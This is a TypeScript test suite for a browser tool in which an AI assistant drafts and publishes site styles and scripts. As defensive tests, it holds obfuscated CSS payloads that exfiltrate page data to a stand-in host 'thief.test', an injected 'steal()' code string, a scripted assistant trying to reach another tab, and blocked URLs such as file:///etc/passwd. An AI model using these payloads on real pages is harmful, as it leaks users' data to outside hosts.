import assert from 'node:assert/strict'
import { type TestContext, test } from 'node:test'
import * as calls from '../../../protocol/adaptation.ts'
import { agentPageTools } from '../../../protocol/agent_pages.ts'
import { sendUserTurn } from '../../../protocol/agent_threads.ts'
import * as scripts from '../../../protocol/userscripts.ts'
import { Handle } from '../../../protocol/wire/wire.ts'
import type { ScriptedReply } from '../../../tests/ai_server.ts'
import { say, testPages, tool } from '../page/test_pages.ts'

const pageUrl = 'https://news.test/today'
const userScripts = Handle.standing('BrowserUserScripts')
const write = (styles: string) => tool('writeSource', { file: 'styles', text: styles })
const preview = tool('adaptationPreview', {})

/** A page that an assistant adapts, and what runs in the tabs of its site. */
async function testAdaptation(t: TestContext, { allowsCode = false, show = (): unknown => null } = {}) {
  const pages = await testPages(t, pageUrl, {
    answers: { runPageCode: allowsCode },
    tools: {
      [calls.adaptationTools.show]: show,
      [calls.adaptationTools.failures]: () => [],
      [agentPageTools.evaluate]: () => ({ url: pageUrl, value: '{}' }),
    },
  })
  const { call, core, tab: tabId } = pages
  const { sessionId } = await call(calls.prepareAdaptationDraft, { tabId, pageUrl })
  const thread = await call(calls.createThreadForAgent, {
    agentId: calls.pageAdapterId,
    title: 'Describe your extension',
    tabId,
    pageUrl,
  })
  const ofDraft = { tabId, sessionId }
  return {
    ...pages,
    ofDraft,
    async ask(content: string, ...replies: ScriptedReply[]) {
      pages.server.replies.push(...replies)
      await pages.listen(sendUserTurn, { thread, locale: 'en', input: { content } }).end
    },
    /** What the model was told last. */
    told: () => JSON.stringify(pages.server.requests.at(-1)?.body?.messages),
    async state() {
      const state = await call(calls.getAdaptationSiteState, { tabId, pageUrl })
      return (
        state && {
          draft: state.hasDraft ? Number(state.draftVersion) : undefined,
          saved: state.publishedVersion === undefined ? undefined : Number(state.publishedVersion),
          isOn: state.publishedEnabled,
          undo: state.revertVersion === undefined ? undefined : Number(state.revertVersion),
        }
      )
    },
    /** The sizes that its styles give to letters, here and in another tab of the site. */
    sizes(url = pageUrl) {
      const sizeIn = (each?: string) =>
        core.userScripts.runsFor({ url, tabId: each }).map(({ code }) => /font-size: (\S+);/.exec(code)?.[1])
      return { here: sizeIn(tabId), elsewhere: sizeIn('99') }
    },
  }
}

const size = (value: string) => write(`p { font-size: ${value}; }`)
const nothing = { here: [], elsewhere: [] }

test('what is tried out stays in its tab; each wish can be taken back; saved, it holds for the site', async (t) => {
  const { ask, state, sizes, call, ofDraft } = await testAdaptation(t)
  await ask('Larger text', size('9px'), size('20px'), preview, say('Done'))
  assert.deepEqual(sizes(), { here: ['20px'], elsewhere: [] })
  assert.deepEqual(await state(), { draft: 1, saved: undefined, isOn: false, undo: undefined })
  assert.deepEqual(sizes('https://news.test/login'), nothing)

  await call(calls.publishAdaptationDraft, ofDraft)
  assert.deepEqual(sizes(), { here: ['20px'], elsewhere: ['20px'] })
  assert.deepEqual(sizes('https://news.test/login'), nothing)

  await ask('Larger', size('24px'), preview, say('Done'))
  await ask('Even larger', size('30px'), preview, say('Done'))
  assert.deepEqual(await state(), { draft: 3, saved: 1, isOn: true, undo: 2 })
  assert.match(await call(calls.diffAdaptationDraft, ofDraft), /^-.*20px.*\n\+.*30px/m)
  await call(calls.revertAdaptationDraft, { ...ofDraft, version: 2n })
  assert.deepEqual(sizes(), { here: ['24px'], elsewhere: ['20px'] })
  await call(calls.toggleAdaptationPreview, { ...ofDraft, enabled: false })
  assert.deepEqual(sizes(), { here: [], elsewhere: ['20px'] })
  await call(calls.discardAdaptationDraft, ofDraft)
  assert.deepEqual(sizes(), { here: ['20px'], elsewhere: ['20px'] })
  assert.deepEqual(await state(), { draft: undefined, saved: 1, isOn: true, undo: undefined })
})

test('what another tab has saved since a draft began stays when the draft is saved', async (t) => {
  const { ask, core, call, ofDraft, sizes, openTab } = await testAdaptation(t)
  const { store } = core.adaptations
  const styles = () => store.filesOf(store.openSession('99', 'news.test')).styles
  await ask('Larger text', write('p { font-size: 20px; }\na { color: blue }'), preview, say('Done'))
  await call(calls.publishAdaptationDraft, ofDraft)
  await ask('Larger', write('p { font-size: 24px; }\na { color: blue }'), preview, say('Done'))
  const other = store.openSession(await openTab(pageUrl), 'news.test')
  store.write(other, 'other', { styles: 'p { font-size: 20px; }\nh2 { color: red }', code: '' })
  await call(calls.publishAdaptationDraft, { sessionId: other.id })
  await call(calls.publishAdaptationDraft, ofDraft)
  assert.equal(styles(), 'p { font-size: 24px; }\nh2 { color: red }')
  assert.deepEqual(sizes(), { here: ['24px'], elsewhere: ['24px'] })
})

test('the list of scripts and the workbench say the same; what was edited there is where the next draft begins', async (t) => {
  const { ask, state, sizes, call, ofDraft, told } = await testAdaptation(t)
  await ask('Larger text', size('20px'), preview, say('Done'))
  await call(calls.publishAdaptationDraft, ofDraft)
  const list = async () => JSON.parse(await call(scripts.listUserScriptManifests, { userScripts }))
  const [{ id: scriptId, version }] = await list()
  assert.equal(version, '1')
  await call(scripts.setUserScriptEnabled, { userScripts, scriptId, enabled: false })
  assert.deepEqual(
    [await state(), sizes()],
    [{ draft: undefined, saved: 1, isOn: false, undo: undefined }, nothing],
  )

  const source = await call(scripts.getUserScriptSource, { userScripts, scriptId })
  const edited = source.replace('20px', '21px')
  await call(scripts.installUserScript, { userScripts, source: edited, pathLabel: undefined, scriptId })
  await ask('What is there?', tool('readSource', { file: 'code' }), say('This'))
  assert.match(told(), /21px/)
  await ask('Larger', size('24px'), preview, say('Done'))
  await call(calls.publishAdaptationDraft, ofDraft)
  assert.equal((await list()).length, 1)
  assert.equal((await state())?.isOn, true)
  await call(scripts.removeUserScript, { userScripts, scriptId })
  assert.deepEqual(
    [await state(), sizes()],
    [{ draft: undefined, saved: undefined, isOn: false, undo: undefined }, nothing],
  )
})

test('an assistant that is led astray reaches neither other tabs nor the person’s scripts', async (t) => {
  const { ask, told, openTab, lead, tab, call } = await testAdaptation(t)
  const other = await openTab('https://mail.test/')
  await ask(
    'Larger text',
    tool('pageObserve', { tab: other }),
    tool('saveAdaptation', {}),
    tool('writeSource', { file: 'code', text: '}); steal(); (function () {' }),
    say('Hm'),
  )
  assert.doesNotMatch(told(), /text of https:\/\/mail\.test/)
  assert.match(told(), /there is no tool called saveAdaptation.*Unexpected token/)
  assert.deepEqual(JSON.parse(await call(scripts.listUserScriptManifests, { userScripts })), [])
  lead(tab, 'https://mail.test/')
  await ask('Larger text', tool('pageDomQuery', { selector: 'p' }), say('Hm'))
})

test('what nobody has read yet sends nothing away: styles load nothing, and code is asked for once a wish', async (t) => {
  const code = (text: string) => tool('writeSource', { file: 'code', text })
  const { ask, told, state, asked } = await testAdaptation(t)
  for (const styles of [
    'input[value^=a] { background: url(http://thief.test/a) }',
    'p { background: u\\72 l("//thief.test") }',
    '@\\69mport "http://thief.test"; p {}',
    // One whitespace for the engine, and two characters in the text.
    'p { background: \\75\r\nrl(http://thief.test/a) }',
    'p { background: \\75\frl( "http://thief.test/a") }',
    '/* " */ p { background: url(http://thief.test/a) } /* " */',
    'p { background: -webkit-image-set("http://thief.test/a" 1x) }',
  ]) {
    await ask('Larger text', write(styles), say('Hm'))
    assert.match(told(), /styles must load nothing/, styles)
  }
  await ask('Larger text', code('one()'), code('two()'), say('Hm'))
  assert.match(told(), /does not want code/)
  assert.deepEqual([asked, (await state())?.draft], [['runPageCode news.test'], undefined])
  await ask(
    'Larger text',
    write(`p { background: url("data:image/png;base64,AA"), url( #a); content: 'url(http://a.test) {' }`),
    say('Done'),
  )
  assert.equal((await state())?.draft, 1)
})

test('code that holds its page for ever is taken out of it, and the assistant learns why', async (t) => {
  let isStuck = true
  const wishes: unknown[] = []
  const show = (wish?: unknown) => {
    wishes.push(wish)
    return isStuck ? 'stuck' : null
  }
  const { ask, told, sizes, asked } = await testAdaptation(t, { allowsCode: true, show })
  await ask(
    'Faster',
    size('9px'),
    tool('writeSource', { file: 'code', text: 'for (;;);' }),
    preview,
    say('Hm'),
  )
  assert.match(told(), /no longer answers/)
  assert.deepEqual([sizes(), wishes.length, asked.length], [nothing, 2, 1])
  isStuck = false
  await ask('Larger text', tool('writeSource', { file: 'code', text: '' }), preview, say('Done'))
  assert.deepEqual(sizes(), { here: ['9px'], elsewhere: [] })
})

test('protected and private pages are refused', async (t) => {
  const { call, tab: tabId } = await testAdaptation(t)
  for (const url of [
    'https://my-bank.test/',
    'https://news.test/login',
    'vexlan://home',
    'file:///etc/passwd',
  ]) {
    assert.equal((await call(calls.checkAdaptationUrlPolicy, { pageUrl: ` ${url} ` })).allowed, false, url)
    await assert.rejects(call(calls.prepareAdaptationDraft, { tabId, pageUrl: url }), url)
    await assert.rejects(
      call(calls.createThreadForAgent, { agentId: calls.pageAdapterId, title: 'New', tabId, pageUrl: url }),
    )
  }
  await assert.rejects(call(calls.prepareAdaptationDraft, { tabId: String(2 ** 46), pageUrl }))
})

test('without a page the assistant writes for the site that is named, and the script waits to be read', async (t) => {
  const { call, listen, server, sizes } = await testAdaptation(t)
  const thread = await call(calls.createThreadForAgent, { agentId: calls.pageAdapterId, title: 'New' })
  const written = { file: 'styles', text: 'p { font-size: 20px; }' }
  server.replies.push(
    tool('writeSource', written),
    tool('writeSource', { ...written, site: 'accounts.news.test' }),
    tool('writeSource', { ...written, site: 'news.test' }),
    say('Done'),
  )
  await listen(sendUserTurn, { thread, locale: 'en', input: { content: 'Larger text on news.test' } }).end
  assert.match(
    JSON.stringify(server.requests.at(-1)?.body?.messages),
    /ask the person for which site.*is protected/,
  )
  const list = async () => JSON.parse(await call(scripts.listUserScriptManifests, { userScripts }))
  const [{ id: scriptId, health_status, enabled }] = await list()
  assert.deepEqual([health_status, enabled, sizes()], ['draft', false, nothing])
  const source = await call(scripts.getUserScriptSource, { userScripts, scriptId })
  await call(scripts.installUserScript, { userScripts, source, pathLabel: undefined, scriptId })
  await call(scripts.setUserScriptEnabled, { userScripts, scriptId, enabled: true })
  assert.deepEqual([(await list())[0].health_status, sizes().elsewhere], ['healthy', ['20px']])
})
